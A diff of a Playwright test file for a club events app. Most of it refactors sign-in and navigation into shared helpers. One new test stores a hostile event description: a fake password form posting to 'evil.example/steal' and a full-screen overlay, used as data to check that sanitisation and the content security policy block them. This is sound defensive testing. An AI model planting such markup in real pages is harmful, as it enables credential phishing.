@@ -1,6 +1,7 @@
 import type { Page } from '@playwright/test';
 import { setEventCount } from '../support/event-copies';
 import {
+  type Club,
   currentPage,
   expect,
   go,
@@ -13,6 +14,7 @@ import {
   test,
   toast,
 } from '../support/fixtures';
+import { expectRefreshClosed, memberHome, pullToRefresh, signedInAt } from '../support/flows';
 
 /** Opens an event's details the way a card tap does. */
 async function openDetails(page: Page, eventId: number): Promise<void> {
@@ -26,6 +28,12 @@ async function openDetails(page: Page, eventId: number): Promise<void> {
   await settled(page);
 }
 
+/** Signs member 1001 in and opens an event's details. */
+async function memberOnEvent(page: Page, club: Club, eventId: number): Promise<void> {
+  await signedIn(page, club);
+  await openDetails(page, eventId);
+}
+
 const control = (page: Page, name: string) => currentPage(page).locator(`.event-control-${name}`);
 const registerPopup = (page: Page) => page.locator('.event-register-popup.modal-in');
 
@@ -34,8 +42,7 @@ test.describe('upcoming events', () => {
     page,
     club,
   }) => {
-    await signedIn(page, club);
-    await go(page, '/Events/', 'events');
+    await signedInAt(page, club, '/Events/', 'events');
     const cards = currentPage(page).locator('.events-list .event-card');
     await expect(cards.first()).toBeVisible();
     await expect(currentPage(page).locator('.events-skeleton')).toBeHidden();
@@ -109,8 +116,7 @@ test.describe('upcoming events', () => {
   test('an empty list says there are no upcoming events', async ({ page, club }) => {
     club.db.prepare('DELETE FROM event_attendees').run();
     club.db.prepare('UPDATE events SET start_day = -1, end_day = -1').run();
-    await signedIn(page, club);
-    await go(page, '/Events/', 'events');
+    await signedInAt(page, club, '/Events/', 'events');
     await expect(currentPage(page).locator('.events-list')).toHaveText('There are no upcoming events!');
     await expect(currentPage(page).locator('.events-skeleton')).toBeHidden();
   });
@@ -234,24 +240,21 @@ test.describe('pull to refresh on the event lists', () => {
       page,
       club,
     }) => {
-      await signedIn(page, club);
-      await go(page, path, name);
-      const content = currentPage(page).locator('.ptr-content');
+      await signedInAt(page, club, path, name);
       const cards = currentPage(page).locator('.events-list .event-card');
       await expect(cards.first()).toBeVisible();
       const shown = await cards.count();
-      const pull = () => page.evaluate(() => window.quillmereApp?.ptr.refresh('.page-current .ptr-content'));
       const sent = () => club.requestsTo(operation).length;
 
       const before = sent();
-      await pull();
-      await expect(content).not.toHaveClass(/ptr-refreshing/);
+      await pullToRefresh(page);
+      await expectRefreshClosed(page);
       expect(sent()).toBe(before + 1);
 
       // A failed request shows the list last seen, marked as saved.
       await page.route(`**/${operation}`, (route) => route.fulfill({ status: 500, body: 'down' }));
-      await pull();
-      await expect(content).not.toHaveClass(/ptr-refreshing/);
+      await pullToRefresh(page);
+      await expectRefreshClosed(page);
       await expect(currentPage(page).locator('.saved-copy')).toBeVisible();
       await expect(cards).toHaveCount(shown);
       await expect(cards.first()).toBeVisible();
@@ -262,9 +265,9 @@ test.describe('pull to refresh on the event lists', () => {
         window.dispatchEvent(new Event('offline'));
       });
       const offline = sent();
-      await pull();
+      await pullToRefresh(page);
       await expect(toast(page)).toHaveText('Your device is not connected to internet');
-      await expect(content).not.toHaveClass(/ptr-refreshing/);
+      await expectRefreshClosed(page);
       expect(sent()).toBe(offline);
     });
   }
@@ -282,8 +285,7 @@ test.describe('details controls', () => {
     page,
     club,
   }) => {
-    await signedIn(page, club);
-    await openDetails(page, 101);
+    await memberOnEvent(page, club, 101);
     await control(page, 'calendar').click();
     await expect(toast(page)).toHaveText('Event added to Calendar');
     await expect(page.locator('.toast.modal-in .toast-icon svg')).toHaveCount(1);
@@ -337,8 +339,7 @@ test.describe('registration', () => {
     page,
     club,
   }) => {
-    await signedIn(page, club);
-    await openDetails(page, 101);
+    await memberOnEvent(page, club, 101);
     await control(page, 'register').click();
     await expect(registerPopup(page).locator('.register-confirm')).toHaveText('Pay Now');
     for (let i = 0; i < 2; i++)
@@ -369,8 +370,7 @@ test.describe('registration', () => {
     page,
     club,
   }) => {
-    await signedIn(page, club);
-    await openDetails(page, 101);
+    await memberOnEvent(page, club, 101);
     await control(page, 'register').click();
     const pay = registerPopup(page).locator('.register-confirm');
     await expect(pay).toHaveText('Pay Now');
@@ -398,8 +398,7 @@ test.describe('registration', () => {
           guests, tavrel, total_amount, is_paid_event) VALUES (101, '1001', 0, 1, 0, 0, 1, 3500, 1)`)
         .run().lastInsertRowid,
     );
-    await signedIn(page, club);
-    await openDetails(page, 101);
+    await memberOnEvent(page, club, 101);
     await expect(control(page, 'retry-payment')).toBeVisible();
     await expect(control(page, 'already-registered')).toBeHidden();
     await control(page, 'retry-payment').click();
@@ -418,8 +417,7 @@ test.describe('registration', () => {
     club,
     context,
   }) => {
-    await signedIn(page, club);
-    await openDetails(page, 107);
+    await memberOnEvent(page, club, 107);
     await control(page, 'register').click();
     await registerPopup(page).locator('label', { hasText: 'Members' }).click();
     await expect(registerPopup(page).locator('input[name="attend-member"]')).not.toBeChecked();
@@ -436,8 +434,7 @@ test.describe('registration', () => {
   });
 
   test('too few seats quotes the seats left and closes the popup', async ({ page, club }) => {
-    await signedIn(page, club);
-    await openDetails(page, 104);
+    await memberOnEvent(page, club, 104);
     await control(page, 'register').click();
     await registerPopup(page).locator('label', { hasText: 'Spouse' }).click();
     for (let i = 0; i < 2; i++)
@@ -451,8 +448,7 @@ test.describe('registration', () => {
     page,
     club,
   }) => {
-    await signedIn(page, club);
-    await openDetails(page, 106);
+    await memberOnEvent(page, club, 106);
     const popup = page.locator('.event-registration-popup.modal-in');
     for (let i = 0; i < 2; i++) {
       await control(page, 'already-registered').click();
@@ -480,8 +476,7 @@ test.describe('past events', () => {
     club.db
       .prepare("UPDATE event_gallery SET title = 'Dinner & <b>dancing</b>' WHERE pic = 'founders-dinner.jpg'")
       .run();
-    await signedIn(page, club);
-    await go(page, '/PastEvents/', 'past-events');
+    await signedInAt(page, club, '/PastEvents/', 'past-events');
     const cards = currentPage(page).locator('.events-list .event-card');
     await expect(cards).toHaveCount(4);
     // No photos: no gallery button.
@@ -526,8 +521,7 @@ test.describe('past events', () => {
     page,
     club,
   }) => {
-    await signedIn(page, club);
-    await go(page, '/PastEvents/', 'past-events');
+    await signedInAt(page, club, '/PastEvents/', 'past-events');
     await currentPage(page).locator('.event-card[data-event-id="202"] .event-title').click();
     await expect(currentPage(page).locator('.past-gallery-thumb')).toHaveCount(4);
     await expect(currentPage(page).locator('.past-gallery-all')).toHaveCount(0);
@@ -546,8 +540,7 @@ test.describe('past events', () => {
 
   test('an empty past list says so', async ({ page, club }) => {
     club.db.prepare('UPDATE events SET start_day = 1, end_day = 1').run();
-    await signedIn(page, club);
-    await go(page, '/PastEvents/', 'past-events');
+    await signedInAt(page, club, '/PastEvents/', 'past-events');
     await expect(currentPage(page).locator('.events-list')).toHaveText('There are no past events!');
   });
 
@@ -568,4 +561,32 @@ test.describe('past events', () => {
       expect(refused.statusCode).toBe(400);
     }
   });
+});
+
+test('hostile markup in an event description renders as formatting, and its link leaves the app', async ({
+  page,
+  club,
+}) => {
+  club.db
+    .prepare('UPDATE events SET details = ? WHERE event_id = 101')
+    .run(
+      '<p>Black tie.</p><form action="https://evil.example/steal"><input name="p" type="password"><button>Sign in</button></form>' +
+        '<a href="https://tickets.example/gala" class="back">Tickets</a><p style="position:fixed;inset:0">Covered</p>',
+    );
+  await memberHome(page, club);
+  await go(page, '/Events/', 'events');
+  await currentPage(page).locator('.event-card[data-event-id="101"] .event-title').click();
+  const description = currentPage(page).locator('.event-description');
+  await expect(description).toContainText('Black tie.');
+  await expect(description.locator('form, input, button, [style]')).toHaveCount(0);
+  await settled(page);
+  await description.locator('a', { hasText: 'Tickets' }).click();
+  await expect
+    .poll(() =>
+      page.evaluate(() => window.platformCalls?.find((call) => call.service === 'systemBrowser')?.args[0]),
+    )
+    .toBe('https://tickets.example/gala');
+  await expect(currentPage(page)).toHaveAttribute('data-name', 'events-details');
+  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  expect(policy).toContain("form-action 'none'");
 });
